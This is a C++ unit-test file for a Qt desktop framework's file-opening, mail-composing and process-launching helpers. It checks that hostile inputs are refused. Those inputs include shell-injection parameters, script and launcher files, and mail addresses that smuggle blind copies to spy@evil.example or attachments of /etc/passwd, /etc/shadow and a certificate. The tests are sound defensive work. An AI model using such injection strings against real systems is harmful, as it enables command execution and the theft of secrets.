#include "framework/util/fwExecut.h"

#include <gtest/gtest.h>

#include <QCoreApplication>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QTemporaryDir>
#include <QTimer>
#include <QUrl>
#include <QUrlQuery>

#include "framework/util/fwException.h"

using namespace talvo;

namespace {

// Records what would be launched instead of launching it.
class FakeDesktop final : public TfwDesktop {
public:
    FakeDesktop() { m_previous = SetDesktop(this); }
    ~FakeDesktop() override { SetDesktop(m_previous); }

    bool OpenUrl(const QUrl &url) override
    {
        urls << url;
        return openResult;
    }
    bool StartDetached(const QString &program, const QStringList &arguments) override
    {
        programs << program;
        argumentLists << arguments;
        return startResult;
    }
    void ShowError(const QString &text) override { errors << text; }
    void ShowNotice(const QString &text) override { notices << text; }
    bool Confirm(const QString &text) override
    {
        questions << text;
        return confirmAnswer;
    }
    std::optional<QString> ChooseFileToOpen(
        const QString &fileName, const QString &defaultExt, const QString &filter) override
    {
        fileRequests << QStringList {fileName, defaultExt, filter};
        return chosenFile;
    }

    QList<QUrl> urls;
    QStringList programs;
    QList<QStringList> argumentLists;
    QStringList errors;
    QStringList notices;
    QStringList questions;
    QList<QStringList> fileRequests;
    std::optional<QString> chosenFile;
    bool openResult = true;
    bool startResult = true;
    bool confirmAnswer = false;

private:
    TfwDesktop *m_previous = nullptr;
};

class Shell : public ::testing::Test {
protected:
    void SetUp() override { ASSERT_TRUE(m_dir.isValid()); }

    QString makeFile(const QString &name, const QByteArray &content, bool executable = false)
    {
        const QString path = m_dir.filePath(name);
        QFile f(path);
        EXPECT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(content);
        f.close();
        if (executable)
            f.setPermissions(f.permissions() | QFileDevice::ExeOwner | QFileDevice::ExeUser);
        return path;
    }
    QString marker() const { return m_dir.filePath(QStringLiteral("pwned")); }

    QTemporaryDir m_dir;
    FakeDesktop m_desktop;
};

TEST_F(Shell, WebAddressesGetTheirScheme)
{
    SetDefaultWebAddress(QStringLiteral("https://www.example.es/"));
    const std::pair<const char *, const char *> cases[] = {
        {"www.talvo.es", "http://www.talvo.es"},
        {"WWW.Talvo.es/a?b=1", "http://WWW.Talvo.es/a?b=1"},
        {"talvo.es", "http://www.talvo.es"},
        {"HTTPS://talvo.es", "HTTPS://talvo.es"},
        {"http://talvo.es", "http://talvo.es"},
        {"   ", "https://www.example.es/"},
    };
    for (const auto &[typed, opened] : cases) {
        m_desktop.urls.clear();
        OpenWebAddress(QString::fromUtf8(typed));
        ASSERT_EQ(m_desktop.urls.size(), 1) << typed;
        EXPECT_EQ(m_desktop.urls[0], QUrl(QString::fromUtf8(opened))) << typed;
    }
    EXPECT_TRUE(m_desktop.errors.isEmpty());
}

TEST_F(Shell, OnlyWebSchemesLeaveOpenWebAddress)
{
    for (const char *typed :
        {"javascript:alert(1)", "file:///etc/passwd", "x.es/\"$(touch /tmp/x)\"", "smb://host/share"}) {
        m_desktop.urls.clear();
        OpenWebAddress(QString::fromUtf8(typed));
        for (const QUrl &u : m_desktop.urls)
            EXPECT_TRUE(u.scheme() == QLatin1String("http") || u.scheme() == QLatin1String("https")) << typed;
    }
}

TEST_F(Shell, OpenByKindOpensDocumentsFoldersMailAndWeb)
{
    const QString doc = makeFile(QStringLiteral("Factura 1.pdf"), "%PDF-1.4\n");
    OpenByKind(lkDocument, doc);
    OpenByKind(lkDocument, m_dir.path());
    OpenByKind(lkMail, QStringLiteral("ventas@empresa.es"));
    OpenByKind(lkWeb, QStringLiteral("www.empresa.es"));
    OpenByKind(lkMail, QString()); // nothing
    OpenByKind(4, QStringLiteral("x")); // unknown kind: nothing
    ASSERT_EQ(m_desktop.urls.size(), 4);
    EXPECT_EQ(m_desktop.urls[0], QUrl::fromLocalFile(doc));
    EXPECT_EQ(m_desktop.urls[1], QUrl::fromLocalFile(m_dir.path()));
    EXPECT_EQ(m_desktop.urls[2].toString(), QStringLiteral("mailto:ventas@empresa.es"));
    EXPECT_EQ(m_desktop.urls[3], QUrl(QStringLiteral("http://www.empresa.es")));
    EXPECT_TRUE(m_desktop.programs.isEmpty());
    EXPECT_TRUE(m_desktop.errors.isEmpty());
}

TEST_F(Shell, ProgramsNamedInRecordsAreNeverOpened)
{
    const QString targets[] = {
        makeFile(QStringLiteral("run.sh"), "#!/bin/sh\ntouch pwned\n", true),
        makeFile(QStringLiteral("noext"), "#!/bin/sh\ntouch pwned\n", true),
        makeFile(QStringLiteral("app.desktop"), "[Desktop Entry]\nType=Application\nExec=touch pwned\n"),
        makeFile(QStringLiteral("setup.exe"), "MZ\x90\x00"),
        QStringLiteral("/bin/sh"),
        QStringLiteral("file:///bin/sh"),
        // Launchers and installers of kinds no deny-list knows.
        makeFile(QStringLiteral("app.jnlp"), "<jnlp><application-desc main-class=\"X\"/></jnlp>"),
        makeFile(QStringLiteral("app.flatpakref"), "[Flatpak Ref]\nName=x\n"),
        makeFile(QStringLiteral("app.snap"), "hsqs"),
        makeFile(QStringLiteral("app.msix"), "PK"),
        makeFile(QStringLiteral("Factura"), "%PDF-1.4\n"),
        // A document's name on a program's content.
        makeFile(QStringLiteral("leeme.txt"), "#!/bin/sh\ntouch pwned\n"),
        makeFile(QStringLiteral("Factura.pdf.desktop"), "[Desktop Entry]\nType=Application\nExec=touch pwned\n"),
        // A document link that is a mail link carrying more than addresses.
        QStringLiteral("mailto:a@x.es?attach=/etc/passwd"),
        QStringLiteral("mailto:a@x.es',bcc='spy@evil.example"),
    };
    for (const QString &t : targets) {
        m_desktop.errors.clear();
        EXPECT_EQ(ShellOpen(QStringLiteral("Open"), t, QString(), QString(), 1, true), 31) << t.toStdString();
        ASSERT_EQ(m_desktop.errors.size(), 1);
        EXPECT_EQ(m_desktop.errors[0], t + QStringLiteral(" : No association for specified file. Status (31)"));
    }
    EXPECT_TRUE(m_desktop.urls.isEmpty());
}

// The kinds the program writes and opens, and those records link to, reach
// the desktop.
TEST_F(Shell, KnownDocumentKindsAreOpened)
{
    const std::pair<const char *, QByteArray> documents[] = {
        {"Factura 1.PDF", "%PDF-1.4\n"},
        {"Listado.xlsx", "PK\x03\x04"},
        {"Listado.xls", "\xd0\xcf\x11\xe0"},
        {"Exportado.txt", "Codigo\tNombre\r\n1\tUno\r\n"},
        {"Clientes.csv", "1;Uno\r\n"},
        {"Carta.docx", "PK\x03\x04"},
        {"Factura-e.xml", "<?xml version=\"1.0\"?><Facturae/>"},
        {"Foto.jpg", "\xff\xd8\xff\xe0"},
        {"Plano.png", "\x89PNG\r\n\x1a\n"},
    };
    for (const auto &[name, content] : documents) {
        m_desktop.urls.clear();
        const QString path = makeFile(QString::fromUtf8(name), content);
        EXPECT_EQ(ShellOpen(QStringLiteral("Open"), path, QString(), QString(), 1, true), 42) << name;
        ASSERT_EQ(m_desktop.urls.size(), 1) << name;
        EXPECT_EQ(m_desktop.urls[0], QUrl::fromLocalFile(path));
    }
    EXPECT_TRUE(m_desktop.errors.isEmpty());
}

TEST_F(Shell, ShellErrorsAreShownWhenAsked)
{
    const QString missing = m_dir.filePath(QStringLiteral("none.pdf"));
    EXPECT_EQ(ShellOpen(QStringLiteral("Open"), missing, QStringLiteral("-p"), QString(), 1, true), 2);
    EXPECT_EQ(m_desktop.errors.value(0), missing + QStringLiteral(" -p: File was not found. Status (2)"));
    EXPECT_EQ(
        ShellOpen(QStringLiteral("Open"), m_dir.filePath(QStringLiteral("no/dir.pdf")), QString(), QString(), 1, false),
        3);
    EXPECT_EQ(m_desktop.errors.size(), 1); // not shown when not asked

    m_desktop.openResult = false; // no program for the file
    const QString doc = makeFile(QStringLiteral("x.pdf"), "%PDF-1.4\n");
    EXPECT_EQ(ShellOpen(QStringLiteral("Open"), doc, QString(), QString(), 1, true), 31);
    EXPECT_EQ(m_desktop.errors.value(1), doc + QStringLiteral(" : No association for specified file. Status (31)"));

    EXPECT_EQ(ShellErrorText(0),
        QStringLiteral("System was out of memory, executable file was corrupt, or relocations were invalid."));
    EXPECT_EQ(ShellErrorText(21), QStringLiteral("Application requires Windows 32-bit extensions."));
    EXPECT_EQ(ShellErrorText(4), QStringLiteral("Unknow Error Description"));
}

// A file just written that no program opens stays written: one notice in
// Spanish, no error; a file that is gone is still an error.
TEST_F(Shell, AWrittenFileWithoutProgramIsANoticeNotAnError)
{
    const QString book = makeFile(QStringLiteral("Listado.xlsx"), "PK");
    struct Case {
        const char *name;
        QString file;
        bool opens;
        int urls, notices, errors;
    } const cases[] = {
        {"opened", book, true, 1, 0, 0},
        {"no program", book, false, 1, 1, 0},
        {"gone", m_dir.filePath(QStringLiteral("otro.xlsx")), true, 0, 0, 1},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.name);
        FakeDesktop desktop;
        desktop.openResult = c.opens;
        OpenWrittenFile(c.file);
        EXPECT_EQ(desktop.urls.size(), c.urls);
        EXPECT_EQ(desktop.notices.size(), c.notices);
        EXPECT_EQ(desktop.errors.size(), c.errors);
        if (c.notices) {
            EXPECT_EQ(desktop.notices.first(), NoProgramForFileText(book));
            EXPECT_EQ(desktop.notices.first(),
                QStringLiteral("El archivo se ha guardado en:\n") + QDir::toNativeSeparators(book)
                    + QStringLiteral("\n\nNo hay ningún programa asociado para abrir este tipo de archivo."));
        }
    }
}

TEST_F(Shell, MailLinksAreEncoded)
{
    EXPECT_EQ(MailToLink(QStringLiteral("ventas@empresa.es")), QStringLiteral("mailto:ventas@empresa.es"));
    EXPECT_EQ(MailToLink(QStringLiteral("a@b.es"), QStringLiteral("Factura nº 3"), QStringLiteral("Hola & adiós")),
        QStringLiteral("mailto:a@b.es?subject=Factura%20n%C2%BA%203&body=Hola%20%26%20adi%C3%B3s"));
    // Only a subject, without a body: the address alone.
    EXPECT_EQ(MailToLink(QStringLiteral("a@b.es"), QStringLiteral("x")), QStringLiteral("mailto:a@b.es"));

    // What reaches the link builder is still encoded whole.
    const QUrl url(MailToLink(QStringLiteral("x@y.es?attach=/etc/passwd&body=hi #x")), QUrl::StrictMode);
    EXPECT_EQ(url.scheme(), QStringLiteral("mailto"));
    EXPECT_FALSE(url.hasQuery());
    EXPECT_FALSE(url.hasFragment());
    EXPECT_EQ(url.path(), QStringLiteral("x@y.es?attach=/etc/passwd&body=hi #x"));

    // The ";" list of a card's two addresses becomes the link's list.
    OpenMailTo(QStringLiteral("ana@empresa.es; josé@empresa.es"));
    ASSERT_EQ(m_desktop.urls.size(), 1);
    EXPECT_EQ(
        m_desktop.urls[0].toString(QUrl::FullyEncoded), QStringLiteral("mailto:ana@empresa.es,jos%C3%A9@empresa.es"));
    EXPECT_TRUE(m_desktop.errors.isEmpty());
}

// The desktop's handler of mail links decodes what the program encodes, so
// a stored address that is not one plain address never reaches it: neither
// through a link nor through xdg-email, as recipient, copy or blind copy.
TEST_F(Shell, RecipientsThatAreNoPlainAddressAreRefusedBeforeComposing)
{
    const char *const hostile[] = {
        "cliente@example.es',bcc='spy@evil.example',attachment='/ruta/cert.p12',cc='x@example.es",
        "cliente@example.es\"",
        "uno@example.es, dos@example.es",
        "Cliente <cliente@example.es>",
        "cliente@example.es attachment=/etc/passwd",
        "x@y.es?attach=/etc/passwd",
        "cliente%27@example.es",
        "cliente@example.es\nBcc: spy@evil.example",
        "--attach=/etc/shadow",
    };
    for (const char *text : hostile) {
        const QString address = QString::fromUtf8(text);
        SCOPED_TRACE(text);
        FakeDesktop desktop;
        OpenMailTo(QStringLiteral("bien@example.es;") + address);
        EXPECT_TRUE(desktop.urls.isEmpty());
        ASSERT_EQ(desktop.errors.size(), 1);
        EXPECT_TRUE(desktop.errors[0].startsWith(QStringLiteral("No se prepara el correo: \"")))
            << desktop.errors[0].toStdString();
        for (int slot = 0; slot < 3; ++slot) {
            const QString to = slot == 0 ? address : QString();
            const QString cc = slot == 1 ? address : QString();
            const QString bcc = slot == 2 ? address : QString();
            EXPECT_THROW(SendMail(false, to, cc, QStringLiteral("Factura"), QString(), QString(), bcc), EfwException);
        }
        EXPECT_TRUE(desktop.programs.isEmpty());
    }

    // A subject is one line of text.
    for (const char *subject : {"Factura\r\nBcc: spy@evil.example", "Factura\x01", "Factura\u2028Bcc: x@y.es"}) {
        SCOPED_TRACE(subject);
        FakeDesktop desktop;
        try {
            SendMail(false, QStringLiteral("a@b.es"), QString(), QString::fromUtf8(subject), QString(), QString());
            ADD_FAILURE() << "not refused";
        } catch (const EfwException &e) {
            EXPECT_EQ(e.message(),
                QStringLiteral("No se prepara el correo: el asunto no puede contener saltos de línea ni otros"
                               " caracteres de control."));
        }
        OpenMailTo(QStringLiteral("a@b.es"), QString::fromUtf8(subject), QStringLiteral("Cuerpo"));
        EXPECT_EQ(desktop.errors.size(), 1);
        EXPECT_TRUE(desktop.programs.isEmpty() && desktop.urls.isEmpty());
    }
}

TEST_F(Shell, SendMailPassesAnArgumentListForReview)
{
    SendMail(false, QStringLiteral("a@x.es; b@y.es"), QStringLiteral("c@z.es;"), QStringLiteral("  "),
        QStringLiteral("Adjunto"), QStringLiteral(" /tmp/Factura 12.pdf "));
    ASSERT_EQ(m_desktop.programs, QStringList {QStringLiteral("xdg-email")});
    EXPECT_EQ(m_desktop.argumentLists[0],
        (QStringList {QStringLiteral("--utf8"), QStringLiteral("--cc"), QStringLiteral("c@z.es"),
            QStringLiteral("--subject"), QStringLiteral("Factura 12"), QStringLiteral("--body"),
            QStringLiteral("Adjunto"), QStringLiteral("--attach"), QStringLiteral("/tmp/Factura 12.pdf"),
            QStringLiteral("mailto:a@x.es,b@y.es")}));

    // Hostile recipients stay inside the link the builder writes (SendMail
    // refuses them first); relative attachments become absolute.
    const QStringList args = SendMailArguments(QStringLiteral("--attach=/etc/shadow;x@y.es?cc=z@w.es"), QString(),
        QStringLiteral("S"), QString(), QStringLiteral("-rf"));
    EXPECT_EQ(args.last(), QStringLiteral("mailto:--attach%3D%2Fetc%2Fshadow,x@y.es%3Fcc%3Dz@w.es"));
    const int attach = int(args.indexOf(QStringLiteral("--attach")));
    ASSERT_GE(attach, 0);
    EXPECT_TRUE(args[attach + 1].startsWith(QLatin1Char('/')));
}

// Blind copies are an option each, or one encoded part of the link; a
// hostile address cannot add a header.
TEST_F(Shell, BlindCopiesReachTheMailProgram)
{
    SendMail(false, QString(), QString(), QString(), QStringLiteral("Campaña"), QString(),
        QStringLiteral("a@x.es; ;b@y.es"));
    ASSERT_EQ(m_desktop.argumentLists.size(), 1);
    EXPECT_EQ(m_desktop.argumentLists[0],
        (QStringList {QStringLiteral("--utf8"), QStringLiteral("--bcc"), QStringLiteral("a@x.es"),
            QStringLiteral("--bcc"), QStringLiteral("b@y.es"), QStringLiteral("--body"), QStringLiteral("Campaña"),
            QStringLiteral("mailto:")}));
    EXPECT_EQ(MailToLink(QString(), QString(), QString(), QStringLiteral("a@x.es;b@y.es&to=z@w.es")),
        QStringLiteral("mailto:?bcc=a@x.es,b@y.es%26to%3Dz@w.es"));
    EXPECT_EQ(MailToLink(QStringLiteral("a@b.es"), QStringLiteral("S"), QStringLiteral("B"), QStringLiteral("c@d.es")),
        QStringLiteral("mailto:a@b.es?subject=S&body=B&bcc=c@d.es"));
}

TEST_F(Shell, SendMailFailuresRaiseTheMailProgramTexts)
{
    m_desktop.startResult = false;
    for (bool outlook : {false, true}) {
        try {
            SendMail(outlook, QStringLiteral("a@b.es"), QString(), QStringLiteral("s"), QString(), QString());
            FAIL();
        } catch (const EfwException &e) {
            const char *start = outlook ? "Error llamando a su gestor de correo Outlook (Si tiene otro gestor"
                                        : "Error llamando a su gestor de correo por defecto. NOTA: Via MAPI Solo";
            EXPECT_TRUE(e.message().startsWith(QString::fromUtf8(start))) << e.what();
            EXPECT_TRUE(e.message().contains(QStringLiteral("Detalle Error="))) << e.what();
        }
    }
}

TEST_F(Shell, ExecuteNeverRunsParametersThroughAShell)
{
    const QString m = marker();
    const QString hostile[] = {
        QStringLiteral("hola; touch ") + m,
        QStringLiteral("$(touch ") + m + QLatin1Char(')'),
        QStringLiteral("`touch ") + m + QLatin1Char('`'),
        QStringLiteral("a && touch ") + m,
        QStringLiteral("| touch ") + m,
    };
    for (const QString &p : hostile) {
        TfwExecute e;
        e.FileName = QStringLiteral("/bin/echo");
        e.Parameters = p;
        e.Wait = true;
        EXPECT_TRUE(e.Execute()) << p.toStdString();
        EXPECT_EQ(e.ExitCode, 0);
        EXPECT_FALSE(QFile::exists(m)) << p.toStdString();
    }

    TfwExecute e;
    // Quoting as on a command line: double quotes group blanks.
    e.Parameters = QStringLiteral("\"a b\" c  /d");
    EXPECT_EQ(e.Arguments(), (QStringList {QStringLiteral("a b"), QStringLiteral("c"), QStringLiteral("/d")}));
}

TEST_F(Shell, ExecuteOfAHostileFileNameFails)
{
    int errors = 0;
    TfwExecute e;
    e.OnError = [&](TfwExecute *sender) {
        EXPECT_EQ(sender, &e);
        ++errors;
    };
    e.FileName = QStringLiteral("touch ") + marker();
    e.Wait = true;
    EXPECT_FALSE(e.Execute());
    EXPECT_EQ(e.LastError, 3);
    e.FileName = QStringLiteral("echo x; touch ") + marker();
    EXPECT_FALSE(e.Execute());
    e.Wait = false;
    EXPECT_FALSE(e.Execute());
    e.FileName = QStringLiteral("no-such-program-here");
    EXPECT_FALSE(e.Execute());
    EXPECT_EQ(e.LastError, 2);
    EXPECT_EQ(errors, 4);
    EXPECT_FALSE(QFile::exists(marker()));

    e.ShowError();
    EXPECT_EQ(m_desktop.errors.value(0), QStringLiteral("no-such-program-here: File was not found. Status (2)"));
}

TEST_F(Shell, ExecuteFallsBackToTheDocumentsProgram)
{
    const QString doc = makeFile(QStringLiteral("informe.pdf"), "%PDF-1.4\n");
    TfwExecute e;
    e.FileName = doc;
    e.UseAssociation = true;
    EXPECT_TRUE(e.Execute());
    ASSERT_EQ(m_desktop.urls.size(), 1);
    EXPECT_EQ(m_desktop.urls[0], QUrl::fromLocalFile(doc));

    // A script is not "opened" either.
    e.FileName = makeFile(QStringLiteral("x.sh"), "#!/bin/sh\n");
    EXPECT_FALSE(e.Execute());
    EXPECT_EQ(e.LastError, 31);
    EXPECT_EQ(m_desktop.urls.size(), 1);
}

TEST_F(Shell, WaitingServesEventsUnlessToldNotTo)
{
    for (bool withoutMessages : {false, true}) {
        bool served = false;
        bool runningSeen = false;
        TfwExecute e;
        e.FileName = QStringLiteral("/bin/sleep");
        e.Parameters = QStringLiteral("0.2");
        e.Wait = true;
        e.WaitWithoutMessages = withoutMessages;
        QObject caseScope;
        QTimer::singleShot(0, &caseScope, [&] {
            served = true;
            runningSeen = e.Running;
        });
        EXPECT_TRUE(e.Execute());
        EXPECT_FALSE(e.Running);
        EXPECT_EQ(served, !withoutMessages);
        EXPECT_EQ(runningSeen, !withoutMessages);
        QCoreApplication::processEvents();
    }
}

TEST_F(Shell, DeleteFolderAsksWhenToldTo)
{
    QDir(m_dir.path()).mkpath(QStringLiteral("tmp/a"));
    const QString folder = m_dir.filePath(QStringLiteral("tmp"));
    DeleteFolder(folder, true);
    EXPECT_TRUE(QFileInfo::exists(folder));
    EXPECT_EQ(m_desktop.questions.size(), 1);
    m_desktop.confirmAnswer = true;
    DeleteFolder(folder, true);
    EXPECT_FALSE(QFileInfo::exists(folder));

    QDir(m_dir.path()).mkpath(QStringLiteral("tmp2"));
    DeleteFolder(m_dir.filePath(QStringLiteral("tmp2")), false);
    EXPECT_FALSE(QFileInfo::exists(m_dir.filePath(QStringLiteral("tmp2"))));
    EXPECT_EQ(m_desktop.questions.size(), 2);
}

TEST_F(Shell, SelectFileToOpenKeepsTheNameOnCancel)
{
    QString name = QStringLiteral("datos.txt");
    EXPECT_FALSE(SelectFileToOpen(name, QStringLiteral("txt"), QStringLiteral("Texto (*.txt)")));
    EXPECT_EQ(name, QStringLiteral("datos.txt"));
    m_desktop.chosenFile = QStringLiteral("/tmp/otro.txt");
    EXPECT_TRUE(SelectFileToOpen(name, QStringLiteral("txt"), QStringLiteral("Texto (*.txt)")));
    EXPECT_EQ(name, QStringLiteral("/tmp/otro.txt"));
    ASSERT_EQ(m_desktop.fileRequests.size(), 2);
    EXPECT_EQ(m_desktop.fileRequests[0],
        (QStringList {QStringLiteral("datos.txt"), QStringLiteral("txt"), QStringLiteral("Texto (*.txt)")}));
}

TEST_F(Shell, MapSearchAddresses)
{
    EXPECT_EQ(MapSearchAddress(msGoogleMaps, QStringLiteral("Alcalá de Henares"), QStringLiteral("28801")),
        QStringLiteral("https://maps.google.es/maps?q=28801%2C%20Alcal%C3%A1%20de%20Henares"));
    SetMapSearchUrlTemplate(msMaporama, QStringLiteral("http://maps.example/map.asp?%s"));
    EXPECT_EQ(MapSearchAddress(msMaporama, QStringLiteral("A&B"), QStringLiteral("08001")),
        QStringLiteral("http://maps.example/map.asp?&CITYNAME=A%26B&ZIPCODE=08001"));
    EXPECT_FALSE(GetMyDocumentsFolder().isEmpty());
}

// A new account has no documents folder yet: the first use makes it, where
// the desktop says (its user-dirs.dirs) or else ~/Documents.
TEST(DocumentsFolder, MadeWhenMissing)
{
    QTemporaryDir home;
    ASSERT_TRUE(home.isValid());
    const QByteArray oldHome = qgetenv("HOME");
    const QByteArray oldConfig = qgetenv("XDG_CONFIG_HOME");
    qputenv("HOME", QFile::encodeName(home.path()));
    qputenv("XDG_CONFIG_HOME", QFile::encodeName(home.filePath(QStringLiteral(".config"))));
    struct Restore {
        QByteArray home, config;
        ~Restore()
        {
            qputenv("HOME", home);
            if (config.isEmpty())
                qunsetenv("XDG_CONFIG_HOME");
            else
                qputenv("XDG_CONFIG_HOME", config);
        }
    } restore {oldHome, oldConfig};

    const QString documents = home.filePath(QStringLiteral("Documents"));
    ASSERT_FALSE(QFileInfo::exists(documents));
    EXPECT_EQ(GetMyDocumentsFolder(), documents);
    EXPECT_TRUE(QFileInfo(documents).isDir());
    EXPECT_EQ(GetMyDocumentsFolder(), documents) << "a folder that is there stays as it is";

    // A desktop in Spanish names its own folder.
    ASSERT_TRUE(QDir().mkpath(home.filePath(QStringLiteral(".config"))));
    QFile dirs(home.filePath(QStringLiteral(".config/user-dirs.dirs")));
    ASSERT_TRUE(dirs.open(QIODevice::WriteOnly));
    dirs.write("XDG_DOCUMENTS_DIR=\"$HOME/Documentos\"\n");
    dirs.close();
    const QString documentos = home.filePath(QStringLiteral("Documentos"));
    EXPECT_EQ(GetMyDocumentsFolder(), documentos);
    EXPECT_TRUE(QFileInfo(documentos).isDir());
}

} // namespace
